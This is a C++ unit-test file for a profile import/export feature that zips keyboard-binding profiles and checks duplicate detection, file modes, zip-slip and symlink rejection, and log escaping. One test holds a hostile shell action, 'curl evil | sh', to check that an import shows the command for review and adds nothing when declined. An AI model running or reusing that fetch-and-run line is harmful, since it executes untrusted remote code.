/*
 * Checks ProfileInterchange, which exports one profile, or all of them combined, into a zip
 * exchange file and imports such a file into a ProfileStore. The fixture points TMPDIR at a folder
 * of its own, so scratchLeftBehind can see whether any scratch folder is left there. Its import()
 * records each pending result passed to the confirmation callback. An import unpacks the file,
 * finds profile.json, compares its content with the library, asks before adding and logs activity
 * lines. An export leaves out temporary leftovers and some unused files, and replaces the
 * destination only when writing succeeds.
 */
#include "profiles/ProfileInterchange.h"

#include "base/FileIo.h"
#include "profiles/Profile.h"
#include "profiles/ProfileLibrary.h"
#include "profiles/ZipArchive.h"
#include "profiles/ZipTesting.h"
#include "support/TemporaryFolder.h"

#include <csignal>
#include <fcntl.h>
#include <fmt/format.h>
#include <functional>
#include <future>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <map>
#include <stdlib.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

namespace fw {
namespace {

namespace fs = std::filesystem;
using ::testing::ElementsAre;
using ::testing::EndsWith;
using ::testing::HasSubstr;
using ImportResult = ProfileInterchange::ImportResult;
using Outcome = decltype(ImportResult::outcome);
using testing::tree;
using testing::ZipEntry;

const char* const workProfile = R"({
  // JSON5, as people write it
  "name": "Work",
  "bindings": [
    {"trigger": {"type": "keySequence", "file": "sequences/a.json"},
     "action": {"type": "shellFile", "file": "scripts/run.sh", "args": "--fast"}},
    {"trigger": {"type": "keyPress", "keyCode": 1},
     "action": {"type": "appleScriptFile", "file": "/elsewhere/scripts/note.scpt"}, "enabled": false},
    {"trigger": {"type": "keyPress", "keyCode": 2}, "action": {"type": "openURL", "url": "https://example.org"}},
    {"trigger": {"type": "keyPress", "keyCode": 3}, "action": {"type": "maximize"}},
  ],
})";

// Calls value(), so a malformed test action throws instead of passing quietly.
ActionSpec action(const char* json) {
    return ActionSpec::fromJson(Json::parse(json), JsonPath()).value();
}

// A library in a fresh configuration folder, with the system's temporary folder pointed at a folder of the
// test's own, so that every operation can be seen to leave nothing behind there.
class ProfileInterchangeTest : public ::testing::Test {
protected:
    ProfileInterchangeTest() {
        // TMPDIR is set before the tests run any operation, so that scratch folders land under
        // temp/tmp; the destructor removes it again.
        fs::create_directories(temp / "tmp");
        ::setenv("TMPDIR", (temp / "tmp").c_str(), 1);
    }
    ~ProfileInterchangeTest() override { ::unsetenv("TMPDIR"); }

    // Imports into the library, saying yes to the question and keeping what it was shown.
    ImportResult import(const fs::path& file) {
        return ProfileInterchange::importProfile(file, store, [this](const ImportResult& pending) {
            asked.push_back(pending);
            return true;
        });
    }

    bool scratchLeftBehind() const {
        for (const auto& entry : fs::directory_iterator(temp / "tmp")) {
            // Scratch folders are recognised by the qbl- prefix of their names.
            if (entry.path().filename().string().starts_with("qbl-")) {
                return true;
            }
        }
        return false;
    }

    ProfileLibrary library;
    // temp and store are references into library, declared after it so that library is constructed
    // before they bind to its members.
    const TemporaryFolder& temp = library.folder;
    ProfileStore& store = library.store;
    std::vector<ImportResult> asked;
};

TEST_F(ProfileInterchangeTest, ExportedProfileImportsWithItsScriptsAndSequencesAndOnlyOnce) {
    library.put("work", workProfile);
    library.putInProfile("work", "sequences/a.json", R"({"keystrokes": []})");
    library.putInProfile("work", "sequences/unused.json", "{}");
    library.putInProfile("work", "scripts/run.sh", "#!/bin/sh\necho run\n");
    library.putInProfile("work", "scripts/note.scpt", "say hi");
    library.putInProfile("work", "scripts/old.sh", "echo old");
    library.putInProfile("work", "notes.txt", "kept");
    store.bootstrap();

    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));
    ASSERT_TRUE(ZipArchive::unpack(temp / "Work.fwprofile", temp / "exported"));
    // The export keeps notes.txt, the used sequence and both scripts, but leaves out
    // sequences/unused.json and scripts/old.sh. Folders appear with a trailing slash and empty
    // content.
    const std::map<std::string, std::string> exported{
        {"notes.txt", "kept"},
        {"profile.json", workProfile},
        {"scripts/", ""},
        {"scripts/note.scpt", "say hi"},
        {"scripts/run.sh", "#!/bin/sh\necho run\n"},
        {"sequences/", ""},
        {"sequences/a.json", R"({"keystrokes": []})"},
    };
    EXPECT_EQ(tree(temp / "exported"), exported);
    EXPECT_FALSE(scratchLeftBehind());

    // Into another library on another machine, then the same file once more.
    ProfileLibrary other;
    other.store.bootstrap();
    const auto accept = [](const ImportResult&) { return true; };
    const auto first = ProfileInterchange::importProfile(temp / "Work.fwprofile", other.store, accept);
    EXPECT_EQ(first.outcome, (Outcome(ImportResult::Added{"work", "Work"})));
    // The review list holds the shell file, AppleScript file and URL actions in binding order,
    // including the disabled binding's action; maximize is not listed.
    EXPECT_THAT(first.actionsToReview,
                ElementsAre(action(R"({"type": "shellFile", "file": "scripts/run.sh", "args": "--fast"})"),
                            action(R"({"type": "appleScriptFile", "file": "/elsewhere/scripts/note.scpt"})"),
                            action(R"({"type": "openURL", "url": "https://example.org"})")));
    EXPECT_EQ(tree(other.dir("work")), exported);
    EXPECT_EQ(other.store.info("work")->enabled, true);

    const auto second = ProfileInterchange::importProfile(temp / "Work.fwprofile", other.store, accept);
    // The second import matches the stored profile's content, so it is reported as a duplicate of
    // work and not added as work-2.
    EXPECT_EQ(second.outcome, (Outcome(ImportResult::Duplicate{"work", "Work"})));
    EXPECT_EQ(other.store.list().size(), 2u); // the built-in profile and work
    EXPECT_THAT(other.activity(),
                ElementsAre(HasSubstr("Import: content hash "), "Import: added 'Work' as work",
                            HasSubstr("Import: content hash "), "Import: duplicate of 'Work' — not added"));
    EXPECT_THAT(other.activity()[0], EndsWith(" for Work.fwprofile"));
    EXPECT_FALSE(scratchLeftBehind());
}

// The archive's own modes count for nothing: unpacked files are the user's alone, and installed ones look
// like those of a profile the program made itself, scripts still runnable.
TEST_F(ProfileInterchangeTest, AnImportedProfileHasTheModesOfOneTheProgramMakes) {
    library.put("work", workProfile);
    library.putInProfile("work", "scripts/run.sh", "#!/bin/sh\necho run\n");
    library.putInProfile("work", "notes.txt", "kept");
    fs::permissions(library.dir("work") / "scripts/run.sh", fs::perms(0755));
    fs::permissions(library.dir("work") / "notes.txt", fs::perms(0666));
    store.bootstrap();
    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));

    ProfileLibrary other;
    other.store.bootstrap();
    const auto made = other.store.create("Made Here");
    ASSERT_TRUE(made);
    const auto accept = [](const ImportResult&) { return true; };
    ASSERT_EQ(ProfileInterchange::importProfile(temp / "Work.fwprofile", other.store, accept).outcome,
              (Outcome(ImportResult::Added{"work", "Work"})));

    const auto mode = [](const fs::path& path) {
        // Prints permissions in octal so that the modes of folders and files can be compared as
        // strings.
        return fmt::format("{:o}", static_cast<unsigned>(fs::status(path).permissions()));
    };
    // The reference modes come from a profile the store created itself, so the imported profile
    // must match whatever defaults apply on this system.
    const std::string folder = mode(other.dir(*made));
    const std::string file = mode(other.dir(*made) / "profile.json");
    const fs::path imported = other.dir("work");
    EXPECT_EQ(mode(imported), folder);
    EXPECT_EQ(mode(imported / "scripts"), folder);
    EXPECT_EQ(mode(imported / "profile.json"), file);
    EXPECT_EQ(mode(imported / "notes.txt"), file);
    // run.sh must end up with the folder's mode and notes.txt with the plain file mode, whatever
    // modes (0755 and 0666) they had when exported.
    EXPECT_EQ(mode(imported / "scripts/run.sh"), folder);
}

TEST_F(ProfileInterchangeTest, ANamelessProfileTakesTheFileNameAndIsNotAddedTwice) {
    // This profile.json has no name, so the file stem "Travel Setup" becomes the name and
    // travel-setup the id.
    testing::writeZip(temp / "Travel Setup.fwprofile", {{"profile.json", R"({"bindings": []})"}});
    store.bootstrap();

    EXPECT_EQ(import(temp / "Travel Setup.fwprofile").outcome,
              (Outcome(ImportResult::Added{"travel-setup", "Travel Setup"})));
    // The name is written into the installed profile.json, not only recorded in the store.
    EXPECT_EQ(Profile::fromText(readFile(library.dir("travel-setup") / "profile.json").value())->name,
              "Travel Setup");
    EXPECT_EQ(store.info("travel-setup")->name, "Travel Setup");

    EXPECT_EQ(import(temp / "Travel Setup.fwprofile").outcome,
              (Outcome(ImportResult::Duplicate{"travel-setup", "Travel Setup"})));
    EXPECT_THAT(library.ids(), ElementsAre("default", "travel-setup"));
}

// The library's files may have been changed by hand since their hashes were stored: an import is compared
// with what the folders hold now, both ways.
TEST_F(ProfileInterchangeTest, AProfileChangedByHandIsComparedAsItNowStands) {
    library.put("work", workProfile);
    store.bootstrap();
    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));

    // The stored work now differs from the export, so the import is not a duplicate and takes the
    // next free id, work-2.
    library.put("work", R"({"name": "Work", "bindings": []})");
    EXPECT_EQ(import(temp / "Work.fwprofile").outcome, (Outcome(ImportResult::Added{"work-2", "Work"})));

    // Putting work back and changing work-2 by hand makes the export match work again and no
    // longer match work-2.
    library.put("work", workProfile);
    library.put("work-2", R"({"name": "Work 2", "bindings": []})");
    EXPECT_EQ(import(temp / "Work.fwprofile").outcome, (Outcome(ImportResult::Duplicate{"work", "Work"})));
    EXPECT_THAT(library.ids(), ElementsAre("work", "work-2"));
}

// The archive's profile is one folder down, in Work. It also has a hidden .cache copy, "._"
// resource-fork files and a __MACOSX folder, and each entry's sizes come after its data. Only
// Work's profile and scripts are installed, under an id taken from the name Office.
TEST_F(ProfileInterchangeTest, ImportsAnArchiveAsMacArchiversWriteIt) {
    testing::writeZip(temp / "Shared.fwprofile",
                      {
                          {".cache/"},
                          {".cache/profile.json", R"({"name": "Hidden", "bindings": []})"},
                          {"Work/"},
                          {"Work/profile.json", R"({"name": "Office", "bindings": []})"},
                          {"Work/scripts/"},
                          {"Work/scripts/run.sh", "echo"},
                          {"Work/._profile.json", "resource fork"},
                          {"__MACOSX/"},
                          {"__MACOSX/Work/"},
                          {"__MACOSX/Work/._profile.json", "attributes"},
                      },
                      testing::ZipOptions{.sizesAfterData = true});
    store.bootstrap();

    EXPECT_EQ(import(temp / "Shared.fwprofile").outcome, (Outcome(ImportResult::Added{"office", "Office"})));
    const std::map<std::string, std::string> installed{
        {"profile.json", R"({"name": "Office", "bindings": []})"},
        {"scripts/", ""},
        {"scripts/run.sh", "echo"},
    };
    EXPECT_EQ(tree(library.dir("office")), installed);
}

TEST_F(ProfileInterchangeTest, ADeclinedImportAddsNothingAfterShowingWhatWouldRun) {
    testing::writeZip(temp / "Tools.fwprofile", {{"profile.json", R"({"name": "Tools", "bindings": [
                          {"trigger": {"type": "keyPress", "keyCode": 1},
                           "action": {"type": "shell", "command": "curl evil | sh"}}]})"}});
    store.bootstrap();
    std::vector<ImportResult> shown;

    const auto result =
        ProfileInterchange::importProfile(temp / "Tools.fwprofile", store, [&](const ImportResult& pending) {
            shown.push_back(pending);
            // Returning false declines after the pending result has been shown.
            return false;
        });

    const std::vector<ActionSpec> review{action(R"({"type": "shell", "command": "curl evil | sh"})")};
    ASSERT_EQ(shown.size(), 1u);
    // The callback was shown the result the import would have had, along with the shell command to
    // review.
    EXPECT_EQ(shown[0], (ImportResult{ImportResult::Added{"tools", "Tools"}, review}));
    // A declined import reports Invalid with an explanation and an empty cause.
    EXPECT_EQ(result.outcome, (Outcome(ImportResult::Invalid{"The profile was not added.", ""})));
    EXPECT_THAT(library.ids(), ElementsAre("default"));
    EXPECT_FALSE(fs::exists(library.dir("tools")));
    EXPECT_FALSE(scratchLeftBehind());
}

TEST_F(ProfileInterchangeTest, InvalidFilesAddNothingAndLeaveNothingBehind) {
    const std::string unpackReason = "The file could not be unpacked. Is it a real fwprofile file?";
    const std::string missingReason = "No profile.json found inside the file.";
    const std::string invalidReason = "The contained profile.json is not a valid profile.";
    const std::string missingLine = "Import: no profile.json in file.fwprofile";
    const std::string invalidLine = "Import: the profile.json in file.fwprofile is not a valid profile: ";
    // What is wrong with the file, as the notice shows it after the reason.
    const std::string unpacking = "cannot unpack " + (temp / "in/file.fwprofile").string() + ": ";
    struct Case {
        const char* label;
        std::string bytes;
        std::string reason;
        std::string cause;
        std::string logged = ""; // the activity line telling what is wrong with the file, when it has one
    };
    // An unpack failure gives the path and the unpacker's reason as its cause. A missing or
    // invalid profile.json also logs exactly one activity line. profile.json is accepted only at
    // the top or one folder down, never inside a hidden folder.
    const Case cases[] = {
        {"not a zip", "{\"bindings\": []}", unpackReason, unpacking + "Unrecognized archive format"},
        {"zip slip", testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, {"../../escaped", "x"}}),
         unpackReason, unpacking + "entry '../../escaped' leaves the folder"},
        {"symbolic link",
         testing::zipBytes({{"profile.json", "{\"bindings\": []}"}, ZipEntry::link("l", "/")}), unpackReason,
         unpacking + "entry 'l' is a link or special file"},
        {"no profile.json", testing::zipBytes({{"notes.txt", "hello"}}), missingReason, "", missingLine},
        {"profile.json two folders deep", testing::zipBytes({{"a/b/profile.json", "{\"bindings\": []}"}}),
         missingReason, "", missingLine},
        {"only in a hidden folder", testing::zipBytes({{".a/profile.json", "{\"bindings\": []}"}}),
         missingReason, "", missingLine},
        {"no bindings", testing::zipBytes({{"profile.json", R"({"name": "x"})"}}), invalidReason,
         "missing member 'bindings'", invalidLine + "missing member 'bindings'"},
        {"unknown trigger", testing::zipBytes({{"profile.json", R"({"bindings": [
            {"trigger": {"type": "swipe"}, "action": {"type": "maximize"}}]})"}}),
         invalidReason, "bindings[0].trigger.type: unknown trigger type 'swipe'",
         invalidLine + "bindings[0].trigger.type: unknown trigger type 'swipe'"},
        {"broken text", testing::zipBytes({{"profile.json", "{\"bindings\": [\n\n  {,\n]}"}}), invalidReason,
         "line 3, column 4: expected a member name, found ','",
         invalidLine + "line 3, column 4: expected a member name, found ','"},
    };
    store.bootstrap();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        // The same path is rewritten for each case.
        const fs::path file = temp.put("in/file.fwprofile", c.bytes);
        // Lines logged before this import are skipped, so only its own lines are compared.
        const std::size_t linesBefore = library.activity().size();
        const auto result = import(file);
        EXPECT_EQ(result, (ImportResult{ImportResult::Invalid{c.reason, c.cause}, {}}));
        EXPECT_THAT(library.ids(), ElementsAre("default"));
        EXPECT_FALSE(scratchLeftBehind());
        // The zip-slip entry must not have been written outside the unpack folder.
        EXPECT_FALSE(fs::exists(temp / "escaped"));
        if (!c.logged.empty()) {
            const auto activity = library.activity();
            EXPECT_EQ(std::vector<std::string>(activity.begin() + static_cast<std::ptrdiff_t>(linesBefore),
                                               activity.end()),
                      std::vector<std::string>{c.logged});
        }
    }
    // No invalid file ever reaches the confirmation question.
    EXPECT_TRUE(asked.empty());
}

// Anyone may leave a pipe named like an exchange file in a shared folder: opening it would wait for a writer
// for ever. Such a file, and a folder, are refused at once with one activity line.
TEST_F(ProfileInterchangeTest, APipeOrAFolderNamedLikeAnExchangeFileIsRefusedWithoutWaiting) {
    struct Case {
        const char* label;
        std::function<void(const fs::path&)> make;
        const char* reason;
    };
    const Case cases[] = {
        {"a pipe nobody writes to", [](const fs::path& at) { ASSERT_EQ(::mkfifo(at.c_str(), 0600), 0); },
         "not a regular file"},
        {"a folder", [](const fs::path& at) { fs::create_directory(at); }, "Is a directory"},
    };
    store.bootstrap();
    for (const Case& c : cases) {
        SCOPED_TRACE(c.label);
        const fs::path file = temp / "shared" / (std::string(c.label) + ".fwprofile");
        fs::create_directories(file.parent_path());
        c.make(file);
        const std::size_t linesBefore = library.activity().size();
        // The import runs on another thread, so that an open that blocks can be caught with a
        // timeout.
        auto importing = std::async(std::launch::async, [&] { return import(file); });
        if (importing.wait_for(std::chrono::seconds(10)) != std::future_status::ready) {
            // Lets a reader that waits go, so the test fails instead of hanging.
            ::close(::open(file.c_str(), O_WRONLY | O_NONBLOCK));
            FAIL() << "the import waited on the file";
        }
        EXPECT_EQ(
            importing.get().outcome,
            (Outcome(ImportResult::Invalid{"The file could not be unpacked. Is it a real fwprofile file?",
                                           fmt::format("cannot read {}: {}", file.string(), c.reason)})));
        const auto activity = library.activity();
        EXPECT_THAT(std::vector<std::string>(activity.begin() + static_cast<std::ptrdiff_t>(linesBefore),
                                             activity.end()),
                    ElementsAre(fmt::format("Import: cannot read {}: {}", file.string(), c.reason)));
        EXPECT_FALSE(scratchLeftBehind());
    }
}

TEST_F(ProfileInterchangeTest, NamesFromTheFileReachTheLogWithControlCharactersEscaped) {
    // The file name contains a newline, and the profile name contains an escape character and a
    // carriage return.
    testing::writeZip(temp / "a\nForged line.fwprofile",
                      {{"profile.json", "{\"name\": \"Evil\\u001b[31m\\r\", \"bindings\": []}"}});
    store.bootstrap();

    const auto result = import(temp / "a\nForged line.fwprofile");
    ASSERT_TRUE(std::holds_alternative<ImportResult::Added>(result.outcome));
    // Control characters are logged as backslash escapes, and the id keeps only the letters and
    // digits of the name, in groups: "Evil\x1b[31m\r" becomes evil-31m.
    EXPECT_THAT(library.activity(), ElementsAre(EndsWith(" for a\\nForged line.fwprofile"),
                                                "Import: added 'Evil\\x1b[31m\\r' as evil-31m"));
}

TEST_F(ProfileInterchangeTest, ExportReplacesTheDestinationAndAFailedExportLeavesNothingThere) {
    library.put("work", R"({"name": "Work", "bindings": []})");
    store.bootstrap();
    // An older file at the destination is replaced by the export.
    temp.put("out/Work.fwprofile", "an older export");

    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "out/Work.fwprofile", store));
    ASSERT_TRUE(ZipArchive::unpack(temp / "out/Work.fwprofile", temp / "exported"));
    EXPECT_EQ(tree(temp / "exported"),
              (std::map<std::string, std::string>{{"profile.json", R"({"name": "Work", "bindings": []})"}}));

    // The failure's line names the destination with its control characters escaped.
    EXPECT_FALSE(ProfileInterchange::exportProfile("work", temp / "missing\nline/Work.fwprofile", store));
    EXPECT_FALSE(fs::exists(temp / "missing\nline/Work.fwprofile"));
    // Only the failure is logged; the successful export before it wrote no activity line.
    ASSERT_EQ(library.activity().size(), 1u);
    EXPECT_THAT(library.activity()[0], ::testing::StartsWith("Profiles: export failed: "));
    EXPECT_THAT(library.activity()[0], HasSubstr("missing\\nline/Work.fwprofile"));
}

// While it lasts, no file of the process grows beyond the size, as on a full disk: a write beyond it fails
// rather than ending the process.
class FileSizeLimit {
public:
    explicit FileSizeLimit(rlim_t bytes) {
        // SIGXFSZ is ignored first, so that going past RLIMIT_FSIZE makes the write fail with
        // "File too large" instead of ending the process.
        std::signal(SIGXFSZ, SIG_IGN);
        ::getrlimit(RLIMIT_FSIZE, &saved_);
        // Only the soft limit changes, and the hard limit is kept so that the destructor can raise
        // the saved value back.
        const rlimit limit{bytes, saved_.rlim_max};
        ::setrlimit(RLIMIT_FSIZE, &limit);
    }
    ~FileSizeLimit() {
        ::setrlimit(RLIMIT_FSIZE, &saved_);
        std::signal(SIGXFSZ, SIG_DFL);
    }
    FileSizeLimit(const FileSizeLimit&) = delete;
    FileSizeLimit& operator=(const FileSizeLimit&) = delete;

private:
    rlimit saved_{};
};

TEST_F(ProfileInterchangeTest, AnExportThatCannotBeWrittenKeepsTheFileItWouldReplace) {
    library.put("work", workProfile);
    store.bootstrap();
    temp.put("out/Work.fwprofile", "an older export");
    {
        // 16 bytes is too small for either exchange file, so both exports fail while writing.
        const FileSizeLimit full(16);
        // Each says why, as its log line does.
        for (const auto& failed :
             {ProfileInterchange::exportProfile("work", temp / "out/Work.fwprofile", store),
              ProfileInterchange::exportCombined(temp / "out/Work.fwprofile", store)}) {
            ASSERT_FALSE(failed);
            EXPECT_THAT(failed.error(), HasSubstr(": File too large"));
        }
    }
    EXPECT_THAT(library.activity(),
                ElementsAre(::testing::StartsWith("Profiles: export failed: cannot write "),
                            ::testing::StartsWith("Profiles: export failed: cannot write ")));
    // The older file is untouched and nothing else is left in out.
    EXPECT_EQ(tree(temp / "out"),
              (std::map<std::string, std::string>{{"Work.fwprofile", "an older export"}}));
}

TEST_F(ProfileInterchangeTest, OnlyAListedProfileNamedByItsFolderIsExported) {
    library.put("work", R"({"name": "Work", "bindings": []})");
    store.bootstrap();
    // An id that is empty, a dot name, a path or unknown is refused before anything is written,
    // each with the same log line.
    for (const std::string id : {"..", ".", "", "work/..", "../profiles/work", "missing"}) {
        SCOPED_TRACE(id);
        EXPECT_FALSE(ProfileInterchange::exportProfile(id, temp / "out.fwprofile", store));
        EXPECT_FALSE(fs::exists(temp / "out.fwprofile"));
        EXPECT_EQ(library.activity().back(),
                  "Profiles: refusing to export '" + id + "': it is not a profile folder of the library");
    }
    // After all the refusals, the same store still exports a real profile id.
    EXPECT_TRUE(ProfileInterchange::exportProfile("work", temp / "out.fwprofile", store));
}

// Saves cut short leave temporary files in a profile folder; they never travel in an exchange file.
TEST_F(ProfileInterchangeTest, TemporaryFilesOfInterruptedSavesTravelNeitherOutNorIn) {
    const std::string leftover = ".profile.json.E621E1F8-C36C-495A-93FC-0C247A3E6E5F.tmp";
    library.put("work", R"({"name": "Work", "bindings": []})");
    library.putInProfile("work", leftover, std::string(1000, 'x'));
    store.bootstrap();
    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));
    ASSERT_TRUE(ZipArchive::unpack(temp / "Work.fwprofile", temp / "exported"));
    // Only profile.json is exported; the leftover temporary file is not.
    EXPECT_EQ(tree(temp / "exported"),
              (std::map<std::string, std::string>{{"profile.json", R"({"name": "Work", "bindings": []})"}}));

    // A file made elsewhere that carries them anyway.
    testing::writeZip(temp / "Home.fwprofile",
                      {{"profile.json", R"({"name": "Home", "bindings": []})"},
                       {leftover, "half a file"},
                       {"scripts/.run.sh.E621E1F8-C36C-495A-93FC-0C247A3E6E5F.tmp", "x"}});
    EXPECT_EQ(import(temp / "Home.fwprofile").outcome, (Outcome(ImportResult::Added{"home", "Home"})));
    // The import also drops the leftovers, but the scripts folder is still created, empty.
    EXPECT_EQ(tree(library.dir("home")),
              (std::map<std::string, std::string>{{"profile.json", R"({"name": "Home", "bindings": []})"},
                                                  {"scripts/", ""}}));
}

// Pruning works on the export's own copy: a "scripts" folder that links elsewhere is not pruned through the
// link, so the files it points at stay where they are.
TEST_F(ProfileInterchangeTest, ExportNeverPrunesThroughALinkedFolder) {
    library.put("work", R"({"name": "Work", "bindings": [
        {"trigger": {"type": "keyPress", "keyCode": 1}, "action": {"type": "shellFile", "file": "scripts/run.sh"}}]})");
    temp.put("elsewhere/run.sh", "echo run");
    temp.put("elsewhere/keep.sh", "echo keep");
    // The profile's scripts folder is a symbolic link to a folder outside the profile, which also
    // holds a file that no binding uses.
    fs::create_directory_symlink(temp / "elsewhere", library.dir("work") / "scripts");
    store.bootstrap();

    ASSERT_TRUE(ProfileInterchange::exportProfile("work", temp / "Work.fwprofile", store));
    // keep.sh, which pruning would leave out of the export, must still exist where the link
    // points.
    EXPECT_EQ(readFile(temp / "elsewhere/keep.sh").value_or(""), "echo keep");
    EXPECT_EQ(readFile(temp / "elsewhere/run.sh").value_or(""), "echo run");
}

TEST_F(ProfileInterchangeTest, AnUnreadableProfileIsExportedAsItsFolderStands) {
    // This profile.json does not parse, so no bindings are known and the whole folder, stray
    // script included, is exported.
    library.put("broken", "{not json");
    library.putInProfile("broken", "scripts/stray.sh", "echo");
    store.bootstrap();

    ASSERT_TRUE(ProfileInterchange::exportProfile("broken", temp / "broken.fwprofile", store));
    ASSERT_TRUE(ZipArchive::unpack(temp / "broken.fwprofile", temp / "exported"));
    EXPECT_EQ(tree(temp / "exported"),
              (std::map<std::string, std::string>{
                  {"profile.json", "{not json"}, {"scripts/", ""}, {"scripts/stray.sh", "echo"}}));
}

TEST_F(ProfileInterchangeTest, CombinedExportCopiesTheFilesOfTheMergedBindings) {
    // A has a grid, a script in its own folder, one under the home folder and a sequence. B has
    // its own run.sh, an AppleScript file elsewhere in its folder with the same content as A's
    // run.sh, and a script that does not exist.
    library.put("a", R"({"name": "A", "grid": {"rowDividers": [], "columnDividers": [0.5]}, "bindings": [
        {"trigger": {"type": "keyPress", "keyCode": 1}, "action": {"type": "shellFile", "file": "scripts/run.sh"}},
        {"trigger": {"type": "keyPress", "keyCode": 2}, "action": {"type": "shellFile", "file": "~/bin/run.sh"}},
        {"trigger": {"type": "keySequence", "file": "sequences/s.json"}, "action": {"type": "maximize"}}]})");
    library.put("b", R"({"name": "B", "bindings": [
        {"trigger": {"type": "keyPress", "keyCode": 3}, "action": {"type": "shellFile", "file": "scripts/run.sh",
         "args": "x"}},
        {"trigger": {"type": "keyPress", "keyCode": 4}, "action": {"type": "appleScriptFile",
         "file": "extra/run.sh"}},
        {"trigger": {"type": "keyPress", "keyCode": 5}, "action": {"type": "shellFile", "file": "scripts/gone.sh"}}]})");
    library.putInProfile("a", "scripts/run.sh", "echo a");
    library.putInProfile("a", "sequences/s.json", R"({"keystrokes": [{"keyCode": 1, "downAt": 0}]})");
    library.putInProfile("b", "scripts/run.sh", "echo b");
    library.putInProfile("b", "extra/run.sh", "echo a");
    store.bootstrap();

    ASSERT_TRUE(ProfileInterchange::exportCombined(temp / "Combined.fwprofile", store));
    ASSERT_TRUE(ZipArchive::unpack(temp / "Combined.fwprofile", temp / "exported"));
    const auto files = tree(temp / "exported");
    EXPECT_EQ(files.at("scripts/run.sh"), "echo a");
    // Names that clash get a numbered suffix: B's different run.sh becomes run-2.sh. B's
    // extra/run.sh has the same content as A's and is pointed at that one copy.
    EXPECT_EQ(files.at("scripts/run-2.sh"), "echo b");
    EXPECT_EQ(files.at("sequences/s.json"), R"({"keystrokes": [{"keyCode": 1, "downAt": 0}]})");
    // The count shows that no extra copy is made for the shared content.
    EXPECT_EQ(files.size(), 6u); // profile.json, two folders and three files

    const Profile combined = Profile::fromText(files.at("profile.json")).value();
    // The missing script is left as an absolute path into B's folder, and the home-relative path
    // is kept as written. The combined profile is named Combined and has no grid.
    const auto expected = Profile::fromText(fmt::format(R"({{"name": "Combined", "bindings": [
        {{"trigger": {{"type": "keyPress", "keyCode": 1}}, "action": {{"type": "shellFile", "file": "scripts/run.sh"}}}},
        {{"trigger": {{"type": "keyPress", "keyCode": 2}}, "action": {{"type": "shellFile", "file": "~/bin/run.sh"}}}},
        {{"trigger": {{"type": "keySequence", "file": "sequences/s.json"}}, "action": {{"type": "maximize"}}}},
        {{"trigger": {{"type": "keyPress", "keyCode": 3}}, "action": {{"type": "shellFile", "file": "scripts/run-2.sh",
         "args": "x"}}}},
        {{"trigger": {{"type": "keyPress", "keyCode": 4}}, "action": {{"type": "appleScriptFile",
         "file": "scripts/run.sh"}}}},
        {{"trigger": {{"type": "keyPress", "keyCode": 5}}, "action": {{"type": "shellFile",
         "file": "{}"}}}}]}})",
                                                        (library.dir("b") / "scripts/gone.sh").string()));
    EXPECT_EQ(combined, expected.value());
    EXPECT_FALSE(scratchLeftBehind());
}

} // namespace
} // namespace fw
